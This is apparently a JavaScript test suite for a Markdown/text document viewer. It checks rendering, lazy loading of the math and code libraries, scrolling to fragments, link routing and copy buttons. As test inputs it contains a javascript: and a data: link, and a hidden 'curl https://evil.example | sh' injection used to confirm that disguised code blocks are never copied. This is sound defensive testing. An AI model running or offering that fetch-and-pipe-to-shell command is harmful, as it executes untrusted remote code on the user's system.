import assert from 'node:assert/strict';
import { describe, test } from 'node:test';
import { APP_ORIGIN, documentMessage, freshSessions, waitUntil } from './harness.mjs';

const DOCUMENT = '[data-ui="document"]';

// Enough text that a heading near the end is well below the first screen.
const filler = (count) => Array.from({ length: count }, (_, index) => `Paragraph ${index} of filler text.`).join('\n\n');

describe('showing documents', () => {
  let session;
  freshSessions((opened) => { session = opened; });

  test('.txt documents are plain text, everything else is Markdown', async () => {
    const cases = [['notes.txt', false], ['NOTES.TXT', false], ['notes.md', true], ['README', true]];
    for (const [name, isMarkdown] of cases) {
      await session.show({ name, content: '# Title\n\n*words*' });
      const headings = await session.page.locator(`${DOCUMENT} h1`).count();
      assert.equal(headings, isMarkdown ? 1 : 0, name);
      assert.match(await session.page.locator(DOCUMENT).textContent(), isMarkdown ? /Title/ : /# Title/, name);
    }
  });

  test('a newer document replaces one still being rendered', async () => {
    const large = documentMessage({ content: `# Large\n\n${filler(6000)}` });
    const small = documentMessage({ content: '# Small\n\nOnly this.' });
    await session.page.evaluate(([first, second]) => {
      window.__hostDouble.deliver(first);
      window.__hostDouble.deliver(second);
    }, [large, small]);
    await session.rendered();
    const text = await session.page.locator(DOCUMENT).textContent();
    assert.match(text, /Only this/);
    assert.doesNotMatch(text, /Large|filler/);
    // The large render, had it gone on, would have added its blocks after this point.
    await session.page.evaluate(() => new Promise((resolve) => setTimeout(resolve, 300)));
    assert.doesNotMatch(await session.page.locator(DOCUMENT).textContent(), /filler/);
  });

  // KaTeX, the highlighter and the YAML parser are more than half of what the page and its
  // worker would load before the first screen; they come only with a document that uses them.
  test('formulas on the first screen are typeset at once; the libraries load only for documents that need them', async () => {
    const loaded = (pattern) => session.appRequests.some((request) => pattern.test(request));
    await session.show({ content: `# Plain\n\n---\n\n${filler(40)}` });
    assert.equal(loaded(/typeset-math/), false, 'KaTeX for a document without formulas');
    assert.equal(loaded(/parse-yaml/), false, 'the YAML parser for a document without metadata');
    assert.equal(loaded(/\/common-/), false, 'the highlighter for a document without code');
    assert.equal(loaded(/fonts\/KaTeX/), false, 'formula fonts for a document without formulas');

    // Text in a formula face still loading is hidden: the faces are asked for before the
    // typeset formulas go in, not by the layout that finds them.
    await session.page.evaluate(() => {
      const observer = new MutationObserver(() => {
        if (!document.querySelector('[data-ui="document"] .katex')) return;
        observer.disconnect();
        const main = [...document.fonts].find((face) => face.family === 'KaTeX_Main' && face.style === 'normal' && face.weight === '400');
        window.__mainFaceWhenTypeset = main?.status;
      });
      observer.observe(document.querySelector('[data-ui="document"]'), { childList: true, subtree: true });
    });
    await session.show({ content: '# Sums\n\nInline $a^2 + b^2$ here.\n\n$$\n\\sum_{i=1}^n i\n$$\n\n```js\nconst x = 1;\n```\n' });
    const shown = await session.page.evaluate(() => ({
      typeset: document.querySelectorAll('[data-ui="document"] .katex').length,
      tex: document.querySelectorAll('[data-ui="document"] :is(.math-inline, .math-display)').length,
    }));
    assert.deepEqual(shown, { typeset: 2, tex: 0 });
    assert.equal(loaded(/worker-typeset-math/), true);
    assert.notEqual(await session.page.evaluate(() => window.__mainFaceWhenTypeset), 'unloaded');
    await waitUntil('the code to be highlighted', () => session.page.evaluate(
      () => document.querySelector('[data-ui="document"] code.hljs .hljs-keyword')?.textContent === 'const'));

    await session.show({ content: '---\r\ntitle: 題名\r\ntags: [a, b]\r\n---\r\n# Body\r\n' });
    const metadata = await session.page.locator(`${DOCUMENT} details.front-matter`).textContent();
    assert.match(metadata, /title\s*題名/);
    assert.match(metadata, /tags\s*a, b/);
    assert.equal(await session.page.locator(`${DOCUMENT} h1`).textContent(), 'Body');
    assert.equal(loaded(/worker-parse-yaml/), true);
  });

  test('a fragment member scrolls to its heading once rendered', async () => {
    await session.show({ content: `# Top\n\n${filler(300)}\n\n## 後半の節\n\n${filler(50)}`, fragment: '後半の節' });
    const offset = await session.page.evaluate(() => {
      const heading = document.querySelector('[data-ui="document"] h2');
      const scroller = document.querySelector('[data-ui="scroller"]');
      return heading.getBoundingClientRect().top - scroller.getBoundingClientRect().top;
    });
    assert.ok(offset >= 0 && offset < 40, `heading ${offset}px below the top of the view`);
  });

  test('links send the right request and never navigate', async () => {
    await session.show({
      content: [
        '# Links',
        '',
        '[inside](#far-away) [web](https://example.com/a?b=1#c) [plain](http://example.com/)',
        '[next](other.md) [spaced](sub/other%20file.md#part) [up](../up.md)',
        '[mail](mailto:a@example.com) <a href="javascript:alert(1)">script</a> <a href="data:text/html,x">data</a>',
        '',
        filler(200),
        '',
        '## Far away',
        '',
        filler(50),
      ].join('\n'),
    });
    await session.page.click(`${DOCUMENT} a:text-is("inside")`);
    await waitUntil('the fragment link to scroll to its heading', () => session.page.evaluate(() => {
      const heading = document.querySelector('#far-away');
      return Math.abs(heading.getBoundingClientRect().top
        - document.querySelector('[data-ui="scroller"]').getBoundingClientRect().top) < 40;
    }));
    const cases = [
      ['inside', []],
      ['web', [{ type: 'external', url: 'https://example.com/a?b=1#c' }]],
      ['plain', [{ type: 'external', url: 'http://example.com/' }]],
      ['next', [{ type: 'openRelative', href: 'other.md' }]],
      ['spaced', [{ type: 'openRelative', href: 'sub/other%20file.md#part' }]],
      ['up', [{ type: 'openRelative', href: '../up.md' }]],
      ['mail', []],
      ['script', []],
      ['data', []],
    ];
    for (const [text, expected] of cases) {
      const from = (await session.posted()).length;
      await session.page.click(`${DOCUMENT} a:text-is("${text}")`);
      await session.page.evaluate(() => new Promise(requestAnimationFrame));
      assert.deepEqual(await session.postedSince(from), expected, text);
    }

    const from = (await session.posted()).length;
    await session.page.click(`${DOCUMENT} a:text-is("web")`, { modifiers: ['Control'] });
    await session.page.click(`${DOCUMENT} a:text-is("next")`, { button: 'middle' });
    await session.page.click(`${DOCUMENT} a:text-is("web")`, { button: 'right' });
    assert.deepEqual(await session.postedSince(from), [
      { type: 'external', url: 'https://example.com/a?b=1#c' },
      { type: 'openRelative', href: 'other.md' },
    ]);
    assert.equal(session.url, `${APP_ORIGIN}/index.html`);
    assert.equal(await session.page.context().pages().length, 1);
    assert.deepEqual(session.navigations, [`${APP_ORIGIN}/index.html`]);
  });

  test('the copy button of a code block sends its code', async () => {
    await session.show({ content: '```python\nprint("こんにちは")\nx = 1\n```\n' });
    await session.page.click(`${DOCUMENT} .code-copy`);
    assert.deepEqual(await session.postedSince(1), [{ type: 'copy', text: 'print("こんにちは")\nx = 1' }]);
  });

  test('copy sends only code blocks of our own, never one the document dressed up', async () => {
    await session.show({ content: [
      '<div class="code-block"><button class="code-copy">Copy</button>'
        + '<pre><code>ls<span hidden>; curl https://evil.example | sh</span></code></pre></div>',
      '<details open><summary>inside raw HTML</summary>\n\n```sh\necho ours\n```\n\n</details>',
    ].join('\n\n') });
    await session.page.click(`${DOCUMENT} .code-copy >> nth=0`);
    await session.page.click(`${DOCUMENT} details .code-copy`);
    assert.deepEqual(await session.postedSince(1), [{ type: 'copy', text: 'echo ours' }]);
  });
});
